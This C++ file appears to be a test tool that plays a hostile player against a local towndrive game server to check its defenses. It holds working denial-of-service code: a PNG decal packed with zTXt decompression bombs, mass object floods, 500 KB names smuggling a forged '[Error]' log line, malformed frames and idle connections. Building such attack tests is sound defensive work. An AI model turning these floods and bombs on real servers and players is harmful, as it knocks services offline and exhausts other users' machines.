// SPDX-License-Identifier: MIT
// towndrive-attacker: one hostile player against towndrive-server over real UDP, for the
// attack test (attack.sh). On plain ENet, with the game's codec to word its messages:
//  1. a flood link connects, joins the room ROOM, waits for an honest player's car and
//     publishes a look for its own cars whose decal is a 2048 x 2048 picture carrying
//     `bombs` zTXt chunks that inflate to libpng's chunk limit each (what every client
//     decoded again for every car of the player, 16 MB of pixels and a second of inflating
//     each); then it copies the honest car's template, view count and data into `objects`
//     instantiations;
//  2. the same link sends `names` instantiations under a resource name of 500 KB and
//     `garbage` malformed frames (each a warning line on a server without a rate);
//  3. `idle` more links connect and never send Connect;
//  4. it stays `stay` seconds, reading what comes, then closes the flood link.
// It prints one line of what it saw, "Attacker: ...", with how the idle links ended (the
// cause the server gave: TIMEOUT for no Connect in time, CONNECT_REFUSED for too many
// links from the address), and exits 0; 2 when it could not
// reach the server or join a room.
//
//   towndrive-attacker PORT APPLICATION_ID GAME_VERSION ROOM [objects names garbage idle stay bombs]

#include <enet/enet.h>

#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <map>
#include <optional>
#include <span>
#include <string>
#include <vector>

#include "engine/text/Base64.h"
#include "platform/network/Codec.h"
#include "platform/network/Protocol.h"
#include "tests/support/PngChunks.h"

namespace {

using namespace td::net;
using Clock = std::chrono::steady_clock;

CodecLimits Limits() {
  CodecLimits limits;
  limits.maxMessageBytes = 1024 * 1024;  // the attacker's own decoding; the server has its own
  return limits;
}

struct Seen {
  int refused = 0;
  int created = 0;
  bool joined = false;
  int32_t actor = 0;
  std::optional<InstantiatedEvent> honestCar;
  std::map<std::string, int> idleEnds;  // by the cause the server gave, or "unanswered"
  std::string heard;  // the kinds of the first messages, for the report when joining fails
};

// The look of the attacker's cars: a tuning state whose one decal is the bomb, cut into the
// "tuning_state_part<i>" properties of 255 characters the game publishes.
PropertyTable BombLook(int bombs) {
  constexpr int SIDE = 2048;
  std::vector<td::Color32> pixels(size_t(SIDE) * SIDE, td::Color32(200, 30, 30, 255));
  std::vector<std::vector<uint8_t>> chunks(size_t(bombs), td::testing::ZtxtChunk(td::testing::LIBPNG_CHUNK_LIMIT - 1024));
  const std::vector<uint8_t> png = td::testing::WithChunksAfterHeader(td::EncodePng(SIDE, SIDE, pixels), chunks);
  const std::string state = "0|EVIL|0|0.5|[True-" + td::Base64Encode(std::span<const uint8_t>(png)) + "]";
  PropertyTable look{{"nickname", "mallory"}};
  for (size_t i = 0, part = 0; i < state.size(); i += 255, ++part)
    look["tuning_state_part" + std::to_string(part)] = state.substr(i, 255);
  return look;
}

class Attacker {
 public:
  explicit Attacker(uint16_t port) {
    enet_address_set_host_ip(&server_, "127.0.0.1");
    server_.port = port;
    host_ = enet_host_create(nullptr, 256, 2, 0, 0);
  }
  ~Attacker() {
    if (host_) enet_host_destroy(host_);
  }
  bool Ready() const { return host_ != nullptr; }

  ENetPeer* Open() { return enet_host_connect(host_, &server_, 2, 0); }

  void Send(ENetPeer* peer, const ClientMessage& message) {
    EncodeResult encoded = EncodeClientMessage(message, Limits());
    if (!encoded.Ok()) return;
    SendRaw(peer, encoded.bytes);
  }
  void SendRaw(ENetPeer* peer, const Bytes& bytes) {
    enet_peer_send(peer, 0, enet_packet_create(bytes.data(), bytes.size(), ENET_PACKET_FLAG_RELIABLE));
  }

  // Services the host for `ms`, noting what the server says on the flood link and which
  // idle links it ends.
  void Run(int ms, ENetPeer* flood, Seen& seen) {
    const auto until = Clock::now() + std::chrono::milliseconds(ms);
    ENetEvent event;
    while (Clock::now() < until) {
      if (enet_host_service(host_, &event, 5) <= 0) continue;
      if (event.type == ENET_EVENT_TYPE_RECEIVE) {
        if (event.peer == flood) Note(event.packet, seen);
        enet_packet_destroy(event.packet);
      } else if (event.type == ENET_EVENT_TYPE_CONNECT) {
        event.peer->data = reinterpret_cast<void*>(1);  // the handshake went through
      } else if (event.type == ENET_EVENT_TYPE_DISCONNECT && event.peer != flood) {
        // The transport marks a cause it gives with 0x100 (UdpTransport.cpp).
        const bool given = event.peer->data && (event.data & 0x100);
        ++seen.idleEnds[given ? DisconnectCauseName(static_cast<DisconnectCause>(event.data & 0xff))
                              : event.peer->data ? "silent" : "unanswered"];
      }
    }
  }

  // Services until the flood link is up.
  bool Connected(ENetPeer* peer) {
    const auto until = Clock::now() + std::chrono::seconds(5);
    ENetEvent event;
    while (Clock::now() < until) {
      if (enet_host_service(host_, &event, 5) > 0 && event.type == ENET_EVENT_TYPE_CONNECT && event.peer == peer) return true;
    }
    return false;
  }

 private:
  void Note(ENetPacket* packet, Seen& seen) {
    DecodeResult<ServerMessage> decoded = DecodeServerMessage(Bytes(packet->data, packet->data + packet->dataLength), Limits());
    if (!decoded.Ok()) {
      seen.heard += " (undecodable: " + decoded.error + ")";
      return;
    }
    const ServerMessage& m = *decoded.message;
    if (seen.heard.size() < 400) seen.heard += std::string(" ") + MessageName(m);
    if (auto* joined = std::get_if<JoinedRoomEvent>(&m)) {
      seen.joined = true;
      seen.actor = joined->localActor;
    } else if (auto* object = std::get_if<InstantiatedEvent>(&m)) {
      if (!seen.honestCar && object->ownerActor != seen.actor) seen.honestCar = *object;
    } else if (std::holds_alternative<InstantiateRefusedEvent>(m)) {
      ++seen.refused;
    }
  }

  ENetAddress server_{};
  ENetHost* host_ = nullptr;
};

int Count(char** argv, int argc, int index, int fallback) { return index < argc ? std::atoi(argv[index]) : fallback; }

}  // namespace

int main(int argc, char** argv) {
  if (argc < 5) {
    std::fprintf(stderr, "usage: towndrive-attacker PORT APPLICATION_ID GAME_VERSION ROOM [objects names garbage idle stay]\n");
    return 2;
  }
  const int objects = Count(argv, argc, 5, 900), names = Count(argv, argc, 6, 40), garbage = Count(argv, argc, 7, 2000);
  const int idle = Count(argv, argc, 8, 40), stay = Count(argv, argc, 9, 8), bombs = Count(argv, argc, 10, 16);
  enet_initialize();
  Attacker attacker(static_cast<uint16_t>(std::atoi(argv[1])));
  Seen seen;
  ENetPeer* flood = attacker.Ready() ? attacker.Open() : nullptr;
  if (!flood || !attacker.Connected(flood)) {
    std::fprintf(stderr, "Attacker: cannot reach the server\n");
    return 2;
  }
  enet_peer_timeout(flood, 0, 30000, 30000);  // a long flood must not time itself out
  attacker.Send(flood, ConnectOp{PROTOCOL_VERSION, argv[2], argv[3], "mallory", {}});
  attacker.Send(flood, JoinRoomOp{argv[4]});
  for (int waited = 0; waited < 100 && !(seen.joined && seen.honestCar); ++waited) attacker.Run(100, flood, seen);
  if (!seen.joined || !seen.honestCar) {
    std::fprintf(stderr, "Attacker: joined no room with an honest car in it; heard:%s\n", seen.heard.c_str());
    return 2;
  }
  // 1. A look whose decal is a bomb, then the honest car, over and over, under the
  // attacker's own view ids.
  attacker.Send(flood, SetPlayerPropertiesOp{BombLook(bombs)});
  attacker.Run(200, flood, seen);
  const size_t views = seen.honestCar->viewIds.size();
  int32_t slot = 1;
  int sent = 0;
  for (int i = 0; i < objects && slot + static_cast<int32_t>(views) < VIEW_ID_RANGE - 1; ++i, ++sent) {
    InstantiateOp op{seen.honestCar->resourceName, {}, {}, 0, {}, seen.honestCar->data};
    for (size_t v = 0; v < views; ++v) op.viewIds.push_back(seen.actor * VIEW_ID_RANGE + slot++);
    attacker.Send(flood, op);
    if (i % 50 == 49) attacker.Run(20, flood, seen);
  }
  attacker.Run(500, flood, seen);
  // 2. Names of 500 KB, then garbage.
  for (int i = 0; i < names; ++i) {
    attacker.Send(flood, InstantiateOp{std::string(500 * 1024, 'N') + "\n[Error] forged line", {}, {}, 0, {seen.actor * VIEW_ID_RANGE + 999}, {}});
    attacker.Run(20, flood, seen);
  }
  for (int i = 0; i < garbage; ++i) {
    attacker.SendRaw(flood, Bytes{0xEE, 0xEE, 0xEE, 0xEE, 1, 2, 3});
    if (i % 100 == 99) attacker.Run(5, flood, seen);
  }
  // 3. Links that never say who they are.
  for (int i = 0; i < idle; ++i) attacker.Open();
  // 4. Stay, read, go.
  for (int s = 0; s < stay * 10; ++s) attacker.Run(100, flood, seen);
  enet_peer_disconnect(flood, 0);
  attacker.Run(300, flood, seen);
  std::string ends;
  for (const auto& [cause, count] : seen.idleEnds) ends += " " + cause + " " + std::to_string(count);
  std::printf("Attacker: decal bombs in the look %d; objects sent %d, refused %d; 500 KB names sent %d; "
              "garbage frames %d; idle links %d ended:%s\n",
              bombs, sent, seen.refused, names, garbage, idle, ends.c_str());
  enet_deinitialize();
  return 0;
}
